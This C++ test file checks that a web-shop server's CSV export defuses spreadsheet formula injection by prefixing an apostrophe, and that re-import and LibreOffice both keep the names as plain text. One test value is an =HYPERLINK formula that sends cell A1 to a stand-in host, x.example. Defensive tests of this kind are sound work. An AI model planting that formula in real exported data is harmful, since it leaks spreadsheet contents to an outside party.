// Names that a spreadsheet program would run as formulas (a web-shop buyer
// types his own), exported as CSV by the built server, opened by
// LibreOffice and imported back.
#include <gtest/gtest.h>

#include "exchange/csv.h"
#include "json/json.h"
#include "served.h"
#include "store/db.h"
#include "workbook.h"

namespace vorda::testing {
namespace {

// Serves both as the body of a create request, with an empty id, and as one entry of a list reply.
struct Named {
  std::string id, name;
};
JSON_FIELDS(Named, JF(id), JF(name))

const std::string kCustomer = R"(=HYPERLINK("http://x.example/?d="&A1,"Bấm"))";
// This name and the next hold nothing that CSV has to quote, so their cells show the apostrophe
// alone, while the customer's name needs quotes as well.
const std::string kSupplier = "@SUM(1+1)";
const std::string kProduct = "-2+3";

class CSVFormulas : public ServedShop {
 protected:
  // Returns void because ASSERT_TRUE needs that. A failure leaves only this helper, and the
  // calling test goes on.
  void make(const std::string& path, const std::string& body) {
    auto res = post(path, body, admin);
    ASSERT_TRUE(res && res->status == 200) << path << ": " << (res ? res->body : "no reply");
  }
  // Uses EXPECT because it returns a value; without a reply it gives empty text, and the searches
  // in the test then fail.
  std::string exported(const std::string& name) {
    auto res = get("/api/export/" + name, admin);
    EXPECT_TRUE(res && res->status == 200);
    return res ? res->body : "";
  }
  // Gives the name only when the list has exactly one entry. An import that added a second record
  // instead of updating the first would therefore show up as an empty name.
  std::string nameOf(const std::string& list) {
    auto res = get(list, admin);
    std::vector<Named> all;
    if (res && res->status == 200) json::decode(res->body, all);
    return all.size() == 1 ? all[0].name : "";
  }
};

TEST_F(CSVFormulas, WrittenAsTextAndReadBackAsTheyWere) {
  make("/api/customers", json::encode(Named{"", kCustomer}));
  make("/api/suppliers", json::encode(Named{"", kSupplier}));
  make("/api/products", R"({"name":")" + kProduct + R"(","code":"SP-F1","price":1000})");
  const std::string customers = exported("customers"), suppliers = exported("suppliers");
  const std::string products = exported("products");
  // Every such cell starts with the apostrophe; the numbers stay numbers.
  EXPECT_NE(customers.find(R"x(,"'=HYPERLINK(""http://x.example/?d=""&A1,""Bấm"")",)x"), std::string::npos) << customers;
  EXPECT_NE(suppliers.find(",'@SUM(1+1),"), std::string::npos) << suppliers;
  EXPECT_NE(products.find(",'-2+3,"), std::string::npos) << products;
  for (const std::string* file : {&customers, &suppliers, &products}) {
    auto sheet = readCSV(*file, ',');
    ASSERT_TRUE(sheet);
    for (size_t r = 0; r < sheet->rows(); ++r)
      for (size_t c = 0; c < sheet->width(r); ++c) {
        std::string_view cell = sheet->cell(r, c);
        // A cell made only of digits, minus signs and points passes as a number, and so does an
        // empty cell, where nothing is found. The product's name does not: its plus sign is
        // outside the set, so it must not begin with the minus.
        bool number = cell.find_first_not_of("-0123456789.") == std::string_view::npos;
        EXPECT_TRUE(number || std::string_view("=+-@").find(cell.substr(0, 1)) == std::string_view::npos) << cell;
      }
  }
  // Imported back: the names as they were written.
  for (const auto& [name, file] : {std::pair{"customers", customers}, std::pair{"products", products}}) {
    auto res = post(std::string("/api/import/") + name, file, admin, "text/csv");
    ASSERT_TRUE(res && res->status == 200) << res->body;
    // One update and no addition: the row found the record it was exported from, even with the
    // apostrophe in its name cell.
    EXPECT_EQ(res->body, R"({"added":0,"updated":1,"errors":null})" "\n") << name;
  }
  EXPECT_EQ(nameOf("/api/customers"), kCustomer);
  EXPECT_EQ(nameOf("/api/products"), kProduct);

  // LibreOffice opens the file and shows the text, not what it would run.
  if (sofficePath().empty()) GTEST_SKIP() << "LibreOffice (soffice) is not installed";
  proc::TempDir dir;
  proc::writeFile(dir.path() + "/khach.csv", customers);
  // The sheet is written out as CSV again, so what LibreOffice made of the cell can be searched as
  // plain text.
  const std::string opened = sofficeConvert(dir.path() + "/khach.csv",
                                            "csv:Text - txt - csv (StarCalc):44,34,76,1,,0,false,true,false",
                                            dir.path(), "CSV:44,34,76,1");
  ASSERT_FALSE(opened.empty()) << "soffice could not open the export";
  EXPECT_NE(proc::readFile(opened).find("'=HYPERLINK("), std::string::npos) << proc::readFile(opened);
}

}  // namespace
}  // namespace vorda::testing
